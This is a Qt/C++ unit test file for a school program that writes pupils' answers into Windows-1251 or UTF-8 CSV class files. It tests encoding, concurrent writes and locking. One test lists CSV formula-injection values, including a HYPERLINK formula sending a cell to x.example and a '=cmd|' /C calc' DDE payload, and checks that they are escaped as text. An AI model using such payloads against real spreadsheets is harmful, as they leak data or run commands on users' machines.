// SPDX-License-Identifier: GPL-3.0-or-later
#include "classes/ClassRoster.h"
#include "classes/ClassTable.h"
#include "common/Windows1251.h"

#include "FileSizeLimit.h"
#include "TestFiles.h"

#include <QDir>
#include <QLockFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <optional>

using namespace Qt::Literals::StringLiterals;

// Writing a pupil's answers back into the class file the teacher opened.
class TestClassRoster : public QObject
{
    Q_OBJECT

private slots:
    void readAndWrittenUnchangedGivesTheSameBytes_data();
    void readAndWrittenUnchangedGivesTheSameBytes();
    void recordsAPupilAndKeepsTheRest_data();
    void recordsAPupilAndKeepsTheRest();
    void twoPupilsInARowAreBothInTheFile();
    void formulasGoIntoTheFileAsTextAndReadBack_data();
    void formulasGoIntoTheFileAsTextAndReadBack();
    void twoCopiesRecordingAtOnceLoseNoPupil();
    void aFileAnotherCopyIsRecordingIntoIsLeftAlone_data();
    void aFileAnotherCopyIsRecordingIntoIsLeftAlone();
    void aFolderThatTakesNoNewFileIsRecordedInPlace_data();
    void aFolderThatTakesNoNewFileIsRecordedInPlace();
    void aFileChangedOnDiskIsWrittenOnlyWhenAsked();
    void aChangedFileWithoutThePupilIsLeftAlone();
    void aRefusalNamesThePupilInTheWordOfTheSex_data();
    void aRefusalNamesThePupilInTheWordOfTheSex();
    void aFailedWriteChangesNothing();
    void completesThePupilFromTheDataWindow();
    void findsTheNextPupilNotDone();
    void refusesWhatIsNotAClassFile();
};

namespace {

using Answers = CharacteristicComposer::Answers;

QByteArray utf8(const QString &text)
{
    return text.toUtf8();
}

Answers answersFrom(const QString &digits)
{
    Answers answers{};
    for (int question = 0; question < 32; ++question)
        answers[question] = digits.at(question).digitValue();
    return answers;
}

// The 32 answers as cells of a row.
QString answerCells(const QString &digits, QChar delimiter)
{
    QStringList cells;
    for (const QChar digit : digits)
        cells.append(QString(digit));
    return cells.join(delimiter);
}

QString answerHeader(QChar delimiter)
{
    QStringList names;
    for (int question = 1; question <= 32; ++question)
        names.append(u"Q"_s + QString::number(question));
    return names.join(delimiter);
}

// Counts delimiters, not cells. After text that already ends in a delimiter, 31 of them make 32
// empty cells; after a filled cell, 35 of them make 35 empty cells.
QString emptyCells(int count, QChar delimiter)
{
    return QString(count, delimiter);
}

const QString annaAnswers = u"12345123451234512345123451234512"_s;
const QString petrAnswers = u"00000000000000000000000000000021"_s;

// Stands for what the data window holds when the next pupil is chosen. The birth year and the
// address belong to the previous pupil on purpose: if either turned up in a written file or a
// completed record, one child's details would have gone to another.
StudentRecord schoolFields()
{
    StudentRecord fields;
    fields.School = u"Школа № 1"_s;
    fields.Teacher = u"Петрова И. В."_s;
    fields.Director = u"Сидоров П. П."_s;
    fields.Grade = u"5 А"_s;
    fields.BirthYear = u"1999"_s;
    fields.Address = u"адрес прежнего ученика"_s;
    fields.style = StudentRecord::Style::Finished;
    return fields;
}

// Must be called while the index still fits the roster's present list, since a record() into a
// changed file can move the pupils.
StudentRecord used(const ClassRoster &roster, qsizetype index)
{
    return roster.recordFor(index, schoolFields());
}

// The folder has to be declared before the path, because members are initialized in that order and
// the path is made from the folder. The folder and its contents are removed when the object goes
// out of scope, so it must outlive the roster's work on the file.
struct ClassFolder
{
    QTemporaryDir folder;
    QString path = folder.filePath(u"7а.csv"_s);
};

} // namespace

void TestClassRoster::readAndWrittenUnchangedGivesTheSameBytes_data()
{
    QTest::addColumn<QByteArray>("bytes");

    QTest::newRow("the Windows-1251 sample with CR LF")
        << TestFiles::readAll(QStringLiteral(STELMAR_SAMPLES) + u"/class-7a-cp1251.csv"_s);
    QTest::newRow("the sample list of names")
        << TestFiles::readAll(QStringLiteral(STELMAR_SAMPLES) + u"/class-7a-names-cp1251.csv"_s);
    QTest::newRow("the UTF-8 sample") << TestFiles::readAll(QStringLiteral(STELMAR_SAMPLES) + u"/class-7a-utf8.csv"_s);
    QTest::newRow("a byte-order mark, lone CRs and no line break at the end")
        << utf8(u"\uFEFFSurname;FirstName;Patronymic;Sex\rИванова;Анна;Сергеевна;жен\rСмирнов;Пётр;Ильич;муж"_s);
    QTest::newRow("quoted cells over several lines, doubled quotes and blank lines")
        << utf8(u"\n\nSurname,FirstName,Patronymic,Sex,Note\r\n\"Иванова\",\"Анна\",\"Сергеевна\",\"жен\","
                u"\"первая строка\r\nвторая, \"\"в кавычках\"\"\"\r\n\r\n,,,,\r\n"_s);
    QTest::newRow("rows the reader cannot read stay as they are")
        << utf8(u"Surname;FirstName;Patronymic;Sex\nА;Б;В;муж;лишнее\nА;\"Б\"x;В;муж\nА;Б;В;жен\n\"А;Б\n"_s);
    QTest::newRow("Windows-1251 bytes that hold no letter and a no-break space")
        << QByteArray("Surname;FirstName;Patronymic;Sex;Note\r\n\xC8\xE2\xE0\xED\xEE\xE2;\xCF\xB8\xF2\xF0;"
                      "\xC8\xeb\xfc\xe8\xf7;\xEC;\x98\xA0\x85\r\n");
}

void TestClassRoster::readAndWrittenUnchangedGivesTheSameBytes()
{
    QFETCH(QByteArray, bytes);
    const ClassFile file = ClassFile::parse(bytes, ClassFile::Columns::NamesAtLeast);
    QVERIFY2(file.status().isOk(), qPrintable(file.status().errorText()));
    // Both arguments must come from the same bytes: the table is built from the raw text together
    // with what the parser found in it.
    QCOMPARE(ClassTable(bytes, file).bytes(), bytes);
}

void TestClassRoster::recordsAPupilAndKeepsTheRest_data()
{
    QTest::addColumn<QByteArray>("before");
    QTest::addColumn<QByteArray>("after");

    const QString file = u"/home/учитель/Иванова_Анна_Сергеевна.doc"_s;
    const QString details = u"Школа;Петрова;Сидоров;5 А;2013;ул. Мира;Иванова;Анна;Сергеевна;жен;"_s;
    const QString other = u"Школа;Петрова;Сидоров;5 А;2012;пр. Победы;Смирнов;Пётр;Ильич;муж;"_s;
    const QString header =
        u"School;Teacher;Director;Grade;BirthYear;Address;Surname;FirstName;Patronymic;Sex;"_s + answerHeader(u';');
    QTest::newRow("a full class file gets the answers in place and the saved file in a new column")
        << utf8(header + u"\r\n"_s + details + emptyCells(31, u';') + u"\r\n"_s + other + emptyCells(31, u';')
                + u"\r\n"_s)
        << utf8(header + u";File\r\n"_s + details + answerCells(annaAnswers, u';') + u';' + file + u"\r\n"_s + other
                + emptyCells(31, u';') + u";\r\n"_s);

    QTest::newRow("a list of names gets the school's columns for everyone, the pupil's own for the pupil")
        << utf8(u"Surname;FirstName;Patronymic;Sex\nИванова;Анна;Сергеевна;жен\nСмирнов;Пётр;Ильич;муж\n"_s)
        << utf8(u"Surname;FirstName;Patronymic;Sex;School;Teacher;Director;Grade;BirthYear;Address;"_s
                + answerHeader(u';') + u";File\n"_s
                + u"Иванова;Анна;Сергеевна;жен;Школа № 1;Петрова И. В.;Сидоров П. П.;5 А;;;"_s
                + answerCells(annaAnswers, u';') + u';' + file + u"\n"_s
                + u"Смирнов;Пётр;Ильич;муж;Школа № 1;Петрова И. В.;Сидоров П. П.;5 А"_s + emptyCells(35, u';')
                + u"\n"_s);

    QTest::newRow("a quote inside an unquoted cell is the name's own and does not hide the delimiter")
        << utf8(u"Surname;FirstName;Patronymic;Sex;Note;Other\nИванова \"младшая\";Анна;Сергеевна;жен;a\"b;c\n"_s)
        << utf8(u"Surname;FirstName;Patronymic;Sex;Note;Other;School;Teacher;Director;Grade;BirthYear;Address;"_s
                + answerHeader(u';')
                + u";File\nИванова \"младшая\";Анна;Сергеевна;жен;a\"b;c;"
                  u"Школа № 1;Петрова И. В.;Сидоров П. П.;5 А;;;"_s
                + answerCells(annaAnswers, u';') + u";/home/учитель/Иванова_Анна_Сергеевна.doc\n"_s);

    QTest::newRow("a quoted file gets quoted cells and a comma in a name is quoted")
        << utf8(u"\"Surname\",\"FirstName\",\"Patronymic\",\"Sex\",\"BirthYear\",\"Address\",\"File\"\n"
                u"\"Иванова\",\"Анна\",\"Сергеевна\",\"жен\",\"2013\",\"ул. Мира, 3\",\"\"\n"_s)
        << utf8(u"\"Surname\",\"FirstName\",\"Patronymic\",\"Sex\",\"BirthYear\",\"Address\",\"File\","
                u"\"School\",\"Teacher\",\"Director\",\"Grade\",\""_s
                + answerHeader(u',').replace(u","_s, u"\",\""_s)
                + u"\"\n"
                  u"\"Иванова\",\"Анна\",\"Сергеевна\",\"жен\",\"2013\",\"ул. Мира, 3\",\"/a,b.doc\","
                  u"\"Школа № 1\",\"Петрова И. В.\",\"Сидоров П. П.\",\"5 А\",\""_s
                + answerCells(annaAnswers, u',').replace(u","_s, u"\",\""_s) + u"\"\n"_s);

    QTest::newRow("a Windows-1251 file gets Windows-1251 cells and keeps its other bytes")
        << QByteArray("Sex;Surname;FirstName;Patronymic;File;Note\r\n\xE6\xE5\xED;\xC8\xE2\xE0\xED\xEE\xE2\xE0;"
                      "\xC0\xED\xED\xE0;\xD1\xE5\xF0\xE3\xE5\xE5\xE2\xED\xE0;;\x98\r\n")
        << QByteArray("Sex;Surname;FirstName;Patronymic;File;Note;School;Teacher;Director;Grade;BirthYear;Address;")
            + Windows1251::encode(answerHeader(u';'))
            + QByteArray("\r\n\xE6\xE5\xED;\xC8\xE2\xE0\xED\xEE\xE2\xE0;\xC0\xED\xED\xE0;"
                         "\xD1\xE5\xF0\xE3\xE5\xE5\xE2\xED\xE0;")
            + Windows1251::encode(file) + QByteArray(";\x98;")
            + Windows1251::encode(u"Школа № 1;Петрова И. В.;Сидоров П. П.;5 А;;;"_s)
            + Windows1251::encode(answerCells(annaAnswers, u';')) + "\r\n";
}

void TestClassRoster::recordsAPupilAndKeepsTheRest()
{
    QFETCH(QByteArray, before);
    QFETCH(QByteArray, after);
    ClassFolder folder;
    QVERIFY(TestFiles::writeAll(folder.path, before));

    ClassRoster roster = ClassRoster::open(folder.path);
    QVERIFY2(roster.status().isOk(), qPrintable(roster.status().errorText()));
    // True for the comma-delimited row alone. Its saved file has a comma in the name, so an
    // unquoted cell would split into two; the rows with semicolons take the longer path.
    const bool comma = before.contains(',') && !before.contains(';');
    const Result recorded = roster.record(0, used(roster, 0), answersFrom(annaAnswers),
                                          comma ? u"/a,b.doc"_s : u"/home/учитель/Иванова_Анна_Сергеевна.doc"_s,
                                          ClassRoster::WhenChanged::Refuse);
    QVERIFY2(recorded.isOk(), qPrintable(recorded.errorText()));
    QCOMPARE(TestFiles::readAll(folder.path), after);
    QVERIFY(roster.isDone(0));
    // The roster has to take its own write as the known state of the file, or the next record()
    // with Refuse would be turned down.
    QVERIFY(!roster.changedOnDisk());
}

void TestClassRoster::twoPupilsInARowAreBothInTheFile()
{
    ClassFolder folder;
    QVERIFY(TestFiles::writeAll(folder.path,
                                utf8(u"Surname;FirstName;Patronymic;Sex\nИванова;Анна;Сергеевна;жен\n"
                                     u"Смирнов;Пётр;Ильич;муж\nПопов;Иван;Ильич;муж\n"_s)));
    ClassRoster roster = ClassRoster::open(folder.path);
    QVERIFY(
        roster.record(0, used(roster, 0), answersFrom(annaAnswers), u"anna.doc"_s, ClassRoster::WhenChanged::Refuse));
    QCOMPARE(roster.nextNotDone(0), 1);
    QVERIFY(
        roster.record(1, used(roster, 1), answersFrom(petrAnswers), u"petr.doc"_s, ClassRoster::WhenChanged::Refuse));
    QCOMPARE(roster.nextNotDone(1), 2);

    // The batch tool reads the file as the windows left it.
    const ClassFile forBatch = ClassFile::read(folder.path);
    QVERIFY2(forBatch.status().isOk(), qPrintable(forBatch.status().errorText()));
    QCOMPARE(forBatch.pupils().size(), 3);
    QCOMPARE(forBatch.pupils().at(0).answers, answersFrom(annaAnswers));
    QCOMPARE(forBatch.pupils().at(0).savedFile, u"anna.doc"_s);
    QCOMPARE(forBatch.pupils().at(1).answers, answersFrom(petrAnswers));
    QCOMPARE(forBatch.pupils().at(1).record.School, u"Школа № 1"_s);
    QCOMPARE(forBatch.pupils().at(2).savedFile, QString());
    QCOMPARE(forBatch.pupils().at(2).answers, Answers{});
}

void TestClassRoster::formulasGoIntoTheFileAsTextAndReadBack_data()
{
    QTest::addColumn<QString>("column");
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QByteArray>("cell");

    QTest::newRow("a grade that is a sum goes in as text") << u"Grade"_s << u"=2+3"_s << QByteArray("\"'=2+3\"");
    QTest::newRow("a link sending a neighbour cell away goes in as text")
        << u"Grade"_s << u"=HYPERLINK(\"http://x.example/?\"&A2)"_s
        << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2)\"");
    QTest::newRow("a school beginning with a plus") << u"School"_s << u"+7 школа"_s << u"\"'+7 школа\""_s.toUtf8();
    QTest::newRow("a teacher beginning with a minus") << u"Teacher"_s << u"-Петрова"_s << u"\"'-Петрова\""_s.toUtf8();
    QTest::newRow("a director beginning with an at sign")
        << u"Director"_s << u"@SUM(1+1)"_s << QByteArray("\"'@SUM(1+1)\"");
    QTest::newRow("an address beginning with a tab")
        << u"Address"_s << u"\tул. Мира"_s << u"\"'\tул. Мира\""_s.toUtf8();
    QTest::newRow("a birth year beginning with a carriage return")
        << u"BirthYear"_s << u"\r2011"_s << QByteArray("\"'\r2011\"");
    QTest::newRow("a saved file's name beginning with an equals sign")
        << u"File"_s << u"=cmd|' /C calc'!A0"_s << QByteArray("\"'=cmd|' /C calc'!A0\"");
    QTest::newRow("an apostrophe typed before an equals sign gets one more and reads back")
        << u"Grade"_s << u"'=1"_s << QByteArray("\"''=1\"");
    QTest::newRow("an apostrophe before plain text stays as typed") << u"Grade"_s << u"'7"_s << QByteArray("'7");
    QTest::newRow("a minus inside a grade is no formula") << u"Grade"_s << u"7-А"_s << u"7-А"_s.toUtf8();
}

// The cells the program writes are never a formula in a spreadsheet, and
// what the teacher typed reads back; the teacher's own cells stay as they were.
void TestClassRoster::formulasGoIntoTheFileAsTextAndReadBack()
{
    QFETCH(QString, column);
    QFETCH(QString, typed);
    QFETCH(QByteArray, cell);
    ClassFolder folder;
    const QByteArray teachers = utf8(u"Surname;FirstName;Patronymic;Sex;Примечание\nИванова;Анна;Сергеевна;жен;=1+1"_s);
    QVERIFY(TestFiles::writeAll(folder.path, teachers + "\n"));
    ClassRoster roster = ClassRoster::open(folder.path);
    StudentRecord fields = used(roster, 0);
    QString savedFile = u"anna.doc"_s;
    const std::pair<QString, QString StudentRecord::*> columns[] = {
        {u"School"_s, &StudentRecord::School},       {u"Teacher"_s, &StudentRecord::Teacher},
        {u"Director"_s, &StudentRecord::Director},   {u"Grade"_s, &StudentRecord::Grade},
        {u"BirthYear"_s, &StudentRecord::BirthYear}, {u"Address"_s, &StudentRecord::Address}};
    for (const auto &[name, field] : columns) {
        if (name == column)
            fields.*field = typed;
    }
    if (column == u"File"_s)
        savedFile = typed;
    const Result recorded =
        roster.record(0, fields, answersFrom(annaAnswers), savedFile, ClassRoster::WhenChanged::Refuse);
    QVERIFY2(recorded, qPrintable(recorded.errorText()));

    const QByteArray bytes = TestFiles::readAll(folder.path);
    const QList<QByteArray> lines = bytes.split('\n');
    QVERIFY(lines.at(0).startsWith(teachers.split('\n').at(0) + ';'));
    QVERIFY(lines.at(1).startsWith(teachers.split('\n').at(1) + ';'));
    QVERIFY2(bytes.contains(';' + cell + ';') || bytes.contains(';' + cell + '\n'), bytes.constData());

    const ClassFile file = ClassFile::read(folder.path, ClassFile::Columns::NamesAtLeast);
    QVERIFY(file.status());
    QCOMPARE(file.pupils().size(), 1);
    const ClassPupil &pupil = file.pupils().first();
    QString readBack = pupil.savedFile;
    for (const auto &[name, field] : columns) {
        if (name == column)
            readBack = pupil.record.*field;
    }
    // The reader takes a line break in a quoted cell for "\n", whatever it was.
    QCOMPARE(readBack, QString(typed).replace(u'\r', u'\n'));
}

// Two copies of the program, each recording every other pupil of one class
// as fast as it can: each re-reads the file before it writes, and whatever
// either reports written must be in the file when both are done.
void TestClassRoster::twoCopiesRecordingAtOnceLoseNoPupil()
{
    constexpr int pupilCount = 40;
    constexpr int rounds = 3;
    for (int round = 0; round < rounds; ++round) {
        ClassFolder folder;
        QString table = u"Surname;FirstName;Patronymic;Sex\n"_s;
        for (int pupil = 0; pupil < pupilCount; ++pupil)
            table += u"Ученик"_s + QString::number(pupil) + u";Пётр;Ильич;муж\n"_s;
        QVERIFY(TestFiles::writeAll(folder.path, utf8(table)));

        QProcess copies[2];
        for (int copy = 0; copy < 2; ++copy)
            copies[copy].start(QStringLiteral(STELMAR_CLASS_RECORDER), {folder.path, u"2"_s, QString::number(copy)});
        QSet<int> reported;
        for (QProcess &copy : copies) {
            QVERIFY(copy.waitForFinished(60000));
            // What a copy says is why it failed.
            const QByteArray said = copy.readAllStandardError();
            QVERIFY2(copy.exitCode() == 0 && said.isEmpty(), said.constData());
            for (const QByteArray &line : copy.readAllStandardOutput().split('\n')) {
                if (!line.isEmpty())
                    reported.insert(line.toInt());
            }
        }
        QCOMPARE(reported.size(), pupilCount);

        const ClassFile file = ClassFile::read(folder.path, ClassFile::Columns::NamesAtLeast);
        QVERIFY(file.status());
        QCOMPARE(file.pupils().size(), pupilCount);
        QSet<int> inTheFile;
        for (const ClassPupil &pupil : file.pupils()) {
            if (!pupil.savedFile.isEmpty())
                inTheFile.insert(pupil.line);
        }
        QCOMPARE(inTheFile, reported);
        QVERIFY(!QFileInfo::exists(folder.path + u".lock"_s));
    }
}

void TestClassRoster::aFileAnotherCopyIsRecordingIntoIsLeftAlone_data()
{
    QTest::addColumn<bool>("holderRunning");
    QTest::newRow("a running copy's lock makes the recording wait, then refuse") << true;
    QTest::newRow("the lock of a copy that was killed is taken over") << false;
}

void TestClassRoster::aFileAnotherCopyIsRecordingIntoIsLeftAlone()
{
    QFETCH(bool, holderRunning);
    ClassFolder folder;
    const QByteArray before = utf8(u"Surname;FirstName;Patronymic;Sex\nИванова;Анна;Сергеевна;жен\n"_s);
    QVERIFY(TestFiles::writeAll(folder.path, before));
    ClassRoster roster = ClassRoster::open(folder.path);

    // The holder is another process, its lock as QLockFile writes it: its
    // id, its program's name and the computer's.
    QProcess holder;
    QVERIFY(TestFiles::startHolder(holder, 30));
    const qint64 holderId = holder.processId();
    QVERIFY(TestFiles::writeLockOf(folder.path + u".lock"_s, holderId,
                                   QFileInfo(QCoreApplication::applicationFilePath()).completeBaseName()));
    if (!holderRunning) {
        holder.kill();
        QVERIFY(holder.waitForFinished(5000));
    }

    const Result recorded =
        roster.record(0, used(roster, 0), answersFrom(annaAnswers), u"anna.doc"_s, ClassRoster::WhenChanged::Refuse);
    if (holderRunning) {
        QVERIFY(!recorded);
        QVERIFY2(recorded.errorText().contains(u"другая копия программы"_s), qPrintable(recorded.errorText()));
        QCOMPARE(TestFiles::readAll(folder.path), before);
        QVERIFY(QFileInfo::exists(folder.path + u".lock"_s));
        holder.kill();
        holder.waitForFinished(5000);
    } else {
        QVERIFY2(recorded, qPrintable(recorded.errorText()));
        QCOMPARE(ClassFile::read(folder.path, ClassFile::Columns::NamesAtLeast).pupils().at(0).savedFile,
                 u"anna.doc"_s);
        QVERIFY(!QFileInfo::exists(folder.path + u".lock"_s));
    }
}

void TestClassRoster::aFolderThatTakesNoNewFileIsRecordedInPlace_data()
{
    QTest::addColumn<bool>("diskFillsUp");
    QTest::newRow("the file is written in place") << false;
    QTest::newRow("a write in place cut short puts the old bytes back") << true;
}

// A class file on a school server, in a folder the teacher may change
// files in but not make them.
void TestClassRoster::aFolderThatTakesNoNewFileIsRecordedInPlace()
{
    QFETCH(bool, diskFillsUp);
    if (diskFillsUp && !FileSizeLimit::isSupported())
        QSKIP("a file size limit needs a POSIX system");
    ClassFolder folder;
    const QByteArray before = utf8(u"Surname;FirstName;Patronymic;Sex\nИванова;Анна;Сергеевна;жен\n"_s);
    QVERIFY(TestFiles::writeAll(folder.path, before));
    ClassRoster roster = ClassRoster::open(folder.path);
    if (!TestFiles::forbidNewEntries(folder.folder.path()))
        QSKIP("no folder can be made to take no new file here");
    const QStringList entries = QDir(folder.folder.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::System);

    Result recorded = Result::success();
    {
        std::optional<FileSizeLimit> limit;
        if (diskFillsUp)
            limit.emplace(before.size() + 40);
        recorded = roster.record(0, used(roster, 0), answersFrom(annaAnswers), u"anna.doc"_s,
                                 ClassRoster::WhenChanged::Refuse);
    }
    const QByteArray after = TestFiles::readAll(folder.path);
    const QStringList entriesAfter =
        QDir(folder.folder.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::System);
    TestFiles::allowNewEntries(folder.folder.path());

    QCOMPARE(entriesAfter, entries);
    if (diskFillsUp) {
        QVERIFY(!recorded);
        QCOMPARE(after, before);
        QVERIFY(!roster.isDone(0));
    } else {
        QVERIFY2(recorded, qPrintable(recorded.errorText()));
        QCOMPARE(ClassFile::parse(after, ClassFile::Columns::NamesAtLeast).pupils().at(0).savedFile, u"anna.doc"_s);
        QVERIFY(roster.isDone(0));
    }
}

void TestClassRoster::aFileChangedOnDiskIsWrittenOnlyWhenAsked()
{
    ClassFolder folder;
    const QByteArray first = utf8(u"Surname;FirstName;Patronymic;Sex\nСмирнов;Пётр;Ильич;муж\n"_s);
    QVERIFY(TestFiles::writeAll(folder.path, first));
    ClassRoster roster = ClassRoster::open(folder.path);
    QVERIFY(!roster.changedOnDisk());

    // Meanwhile, in a spreadsheet, a pupil is added above.
    const QByteArray edited = utf8(u"Surname;FirstName;Patronymic;Sex\nИванова;Анна;Сергеевна;жен\n"
                                   u"Смирнов;Пётр;Ильич;муж\n"_s);
    QVERIFY(TestFiles::writeAll(folder.path, edited));
    QVERIFY(roster.changedOnDisk());

    const Result refused =
        roster.record(0, used(roster, 0), answersFrom(petrAnswers), u"petr.doc"_s, ClassRoster::WhenChanged::Refuse);
    QVERIFY(!refused);
    QVERIFY2(refused.errorText().endsWith(u"файл изменён после того, как был прочитан"_s),
             qPrintable(refused.errorText()));
    QCOMPARE(TestFiles::readAll(folder.path), edited);

    const Result written = roster.record(0, used(roster, 0), answersFrom(petrAnswers), u"petr.doc"_s,
                                         ClassRoster::WhenChanged::WriteIntoCurrent);
    QVERIFY2(written.isOk(), qPrintable(written.errorText()));
    QCOMPARE(roster.pupils().size(), 2);
    QCOMPARE(roster.recordedIndex(), 1);
    QVERIFY(!roster.isDone(0));
    QVERIFY(roster.isDone(1));
    QCOMPARE(roster.pupils().at(0).record.Surname, u"Иванова"_s);
    QCOMPARE(roster.pupils().at(1).answers, answersFrom(petrAnswers));
}

void TestClassRoster::aChangedFileWithoutThePupilIsLeftAlone()
{
    ClassFolder folder;
    QVERIFY(TestFiles::writeAll(folder.path, utf8(u"Surname;FirstName;Patronymic;Sex\nA;B;C;м\n"_s)));
    ClassRoster roster = ClassRoster::open(folder.path);
    const QByteArray edited = utf8(u"Surname;FirstName;Patronymic;Sex\nD;E;F;м\n"_s);
    QVERIFY(TestFiles::writeAll(folder.path, edited));

    const Result result =
        roster.record(0, used(roster, 0), Answers{}, u"a.doc"_s, ClassRoster::WhenChanged::WriteIntoCurrent);
    QVERIFY(!result);
    QVERIFY(result.errorText().endsWith(u"в изменённом файле нет строки с этим именем"_s));
    QCOMPARE(TestFiles::readAll(folder.path), edited);
}

void TestClassRoster::aRefusalNamesThePupilInTheWordOfTheSex_data()
{
    QTest::addColumn<QString>("row");
    QTest::addColumn<QString>("pupil");
    QTest::newRow("a girl is «ученица»") << u"Иванова;Анна;Сергеевна;жен"_s << u"Ученица: Иванова Анна Сергеевна"_s;
    QTest::newRow("a boy is «ученик»") << u"Смирнов;Пётр;Ильич;муж"_s << u"Ученик: Смирнов Пётр Ильич"_s;
}

void TestClassRoster::aRefusalNamesThePupilInTheWordOfTheSex()
{
    QFETCH(QString, row);
    QFETCH(QString, pupil);
    ClassFolder folder;
    const QString header = u"Surname;FirstName;Patronymic;Sex\n"_s;
    QVERIFY(TestFiles::writeAll(folder.path, utf8(header + row + u'\n')));
    ClassRoster roster = ClassRoster::open(folder.path);
    QVERIFY(TestFiles::writeAll(folder.path, utf8(header + row + u"\nD;E;F;м\n"_s)));

    const Result refused = roster.record(0, used(roster, 0), Answers{}, u"a.doc"_s, ClassRoster::WhenChanged::Refuse);
    QCOMPARE(refused.errorText(),
             u"Ответы не записаны в файл класса «"_s + QDir::toNativeSeparators(folder.path) + u"».\n"_s + pupil
                 + u"\nПричина: файл изменён после того, как был прочитан"_s);
}

void TestClassRoster::aFailedWriteChangesNothing()
{
    ClassFolder folder;
    const QByteArray before = Windows1251::encode(u"Surname;FirstName;Patronymic;Sex\nИванова;Анна;Сергеевна;жен\n"_s)
        + QByteArray(40000, ' ');
    QVERIFY(TestFiles::writeAll(folder.path, before));
    ClassRoster roster = ClassRoster::open(folder.path);

    const Result unstorable =
        roster.record(0, used(roster, 0), Answers{}, u"/home/😀.doc"_s, ClassRoster::WhenChanged::Refuse);
    QVERIFY(!unstorable);
    QVERIFY(unstorable.errorText().contains(u"Windows-1251"_s));
    QCOMPARE(TestFiles::readAll(folder.path), before);
    QVERIFY(!roster.isDone(0));

    if (!FileSizeLimit::isSupported())
        QSKIP("this system has no file size limit to stop a write halfway");
    Result tooLarge = Result::success();
    {
        FileSizeLimit limit(32768);
        QVERIFY(limit.isActive());
        tooLarge = roster.record(0, used(roster, 0), Answers{}, u"a.doc"_s, ClassRoster::WhenChanged::Refuse);
    }
    QVERIFY(!tooLarge);
    QCOMPARE(TestFiles::readAll(folder.path), before);
    QCOMPARE(QDir(folder.folder.path()).entryList(QDir::Files), QStringList{u"7а.csv"_s});
    QVERIFY(!roster.isDone(0));
    QVERIFY(!roster.changedOnDisk());
}

void TestClassRoster::completesThePupilFromTheDataWindow()
{
    ClassFolder folder;
    QVERIFY(TestFiles::writeAll(folder.path,
                                utf8(u"Surname;FirstName;Patronymic;Sex;Grade;Address\n"
                                     u"Иванова;Анна;Сергеевна;жен;6 Б;ул. Мира\n"_s)));
    const ClassRoster roster = ClassRoster::open(folder.path);
    StudentRecord expected = schoolFields();
    expected.Grade = u"6 Б"_s;
    expected.BirthYear = QString();
    expected.Address = u"ул. Мира"_s;
    expected.Surname = u"Иванова"_s;
    expected.FirstName = u"Анна"_s;
    expected.Patronymic = u"Сергеевна"_s;
    expected.sex = StudentRecord::Sex::Girl;
    QCOMPARE(roster.recordFor(0, schoolFields()), expected);
}

void TestClassRoster::findsTheNextPupilNotDone()
{
    ClassFolder folder;
    QVERIFY(TestFiles::writeAll(folder.path,
                                utf8(u"Surname;FirstName;Patronymic;Sex;File\nA;;;м;a.doc\nB;;;м;\n"
                                     u"C;;;м; \nD;;;м;d.doc\n"_s)));
    const ClassRoster roster = ClassRoster::open(folder.path);
    QCOMPARE(roster.nextNotDone(-1), 1);
    QCOMPARE(roster.nextNotDone(1), 2);
    QCOMPARE(roster.nextNotDone(2), 1);
    QCOMPARE(roster.nextNotDone(3), 1);

    QVERIFY(TestFiles::writeAll(folder.path, utf8(u"Surname;FirstName;Patronymic;Sex;File\nA;;;м;a.doc\n"_s)));
    QCOMPARE(ClassRoster::open(folder.path).nextNotDone(0), -1);
}

void TestClassRoster::refusesWhatIsNotAClassFile()
{
    ClassFolder folder;
    // The folder exists but nothing has been written at this path yet, so the roster reports a
    // failed read and is not open.
    const ClassRoster missing = ClassRoster::open(folder.path);
    QVERIFY(!missing.isOpen());
    QVERIFY(missing.status().errorText().startsWith(u"Не удалось прочитать файл класса «"_s));

    const ClassRoster aFolder = ClassRoster::open(folder.folder.path());
    QVERIFY(aFolder.status().errorText().endsWith(u": это не обычный файл"_s));

    QVERIFY(TestFiles::writeAll(folder.path, "Name;Sex\n"_ba));
    const ClassRoster noNames = ClassRoster::open(folder.path);
    QVERIFY(!noNames.isOpen());
    // The parser's English reason is kept inside the roster's message, so the teacher can see
    // which columns are lacking.
    QVERIFY(noNames.status().errorText().contains(u"the header lacks the columns Surname, FirstName, Patronymic"_s));
}

QTEST_GUILESS_MAIN(TestClassRoster)
#include "tst_classroster.moc"
